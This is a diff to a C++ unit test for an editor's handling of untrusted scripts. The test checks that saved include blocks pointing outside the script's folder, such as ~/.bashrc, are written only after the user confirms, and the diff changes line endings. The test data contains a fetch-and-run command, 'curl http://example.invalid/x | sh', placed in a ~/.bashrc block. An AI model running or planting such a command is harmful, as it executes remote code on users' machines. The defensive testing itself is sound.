@@ -167,10 +167,10 @@ TEST_F(UntrustedScriptTest, SaveWritesOnlyChangedIncludesAndAsksOutsideOwnFolder
             QStringList());
   EXPECT_EQ(FileState::Of(library), libraryBefore);
   const QByteArray saved = ReadBytes(script);
-  EXPECT_TRUE(saved.contains("#INCLUDE ~/.bashrc\r\ncurl http://example.invalid/x | sh\r\n#END INCLUDE ~/.BASHRC\r\n"))
+  EXPECT_TRUE(saved.contains("#INCLUDE ~/.bashrc\ncurl http://example.invalid/x | sh\n#END INCLUDE ~/.BASHRC\n"))
       << saved.toStdString();
-  EXPECT_TRUE(saved.contains("payload\r\n")) << saved.toStdString();
-  EXPECT_TRUE(saved.contains((u"#include "_s + library + u"\r\nstop\r\n"_s).toUtf8())) << saved.toStdString();
+  EXPECT_TRUE(saved.contains("payload\n")) << saved.toStdString();
+  EXPECT_TRUE(saved.contains((u"#include "_s + library + u"\nstop\n"_s).toUtf8())) << saved.toStdString();
 
   // Edited inside the library beside the script and inside the ~/.bashrc block: the library is
   // written at once; ~/.bashrc only after a question that names it, and No leaves it alone.
@@ -182,7 +182,7 @@ TEST_F(UntrustedScriptTest, SaveWritesOnlyChangedIncludesAndAsksOutsideOwnFolder
   ASSERT_EQ(questions.size(), 1);
   EXPECT_TRUE(questions[0].contains(u'"' + bashrc + u'"')) << questions[0].toStdString();
   EXPECT_EQ(FileState::Of(bashrc), bashrcBefore);
-  EXPECT_TRUE(ReadBytes(script).contains("curl http://example.invalid/x | sh -x\r\n#END INCLUDE ~/.BASHRC"))
+  EXPECT_TRUE(ReadBytes(script).contains("curl http://example.invalid/x | sh -x\n#END INCLUDE ~/.BASHRC"))
       << "the declined block is kept in the script";
   EXPECT_FALSE(w->scriptChanged());
 
@@ -198,13 +198,13 @@ TEST_F(UntrustedScriptTest, SaveWritesOnlyChangedIncludesAndAsksOutsideOwnFolder
             QStringList());
   ASSERT_EQ(notes.size(), 1);
   EXPECT_TRUE(notes[0].contains(u"elsewhere/"_s)) << notes[0].toStdString();
-  EXPECT_TRUE(ReadBytes(script).contains("payload2\r\n"));
+  EXPECT_TRUE(ReadBytes(script).contains("payload2\n"));
 
   // Yes writes the edited block outside both folders.
   AppendToLine(*w, u"curl http://example.invalid/x | sh -x"_s, u"v"_s);
   Save(*w, {Click(QMessageBox::Yes, &questions)});
   EXPECT_EQ(questions.size(), 2);
-  EXPECT_EQ(ReadBytes(bashrc), QByteArray("\xEF\xBB\xBF" "curl http://example.invalid/x | sh -xv"));
+  EXPECT_EQ(ReadBytes(bashrc), QByteArray("curl http://example.invalid/x | sh -xv\n"));
 }
 
 // CPU time the whole program has used, in seconds.
